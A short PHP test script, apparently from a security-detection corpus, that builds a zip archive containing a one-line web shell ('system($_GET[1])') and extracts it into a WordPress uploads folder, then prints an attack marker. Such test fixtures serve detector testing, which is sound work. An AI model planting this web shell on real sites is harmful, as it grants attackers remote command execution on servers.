<?php
// Attack: ZipArchive pulls a PHP member out of an archive by name into an upload folder.
// expect: 32020
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
$z = new ZipArchive();
$z->open("$T/kit-named.zip", ZipArchive::CREATE | ZipArchive::OVERWRITE);
$z->addFromString('shell.php', '<?php system($_GET[1]);');
$z->addFromString('readme.txt', 'hello');
$z->close();
$z->open("$T/kit-named.zip");
$z->extractTo("$W/wp-content/uploads/2026/12/", 'shell.php');
echo "ATTACK-RAN\n";
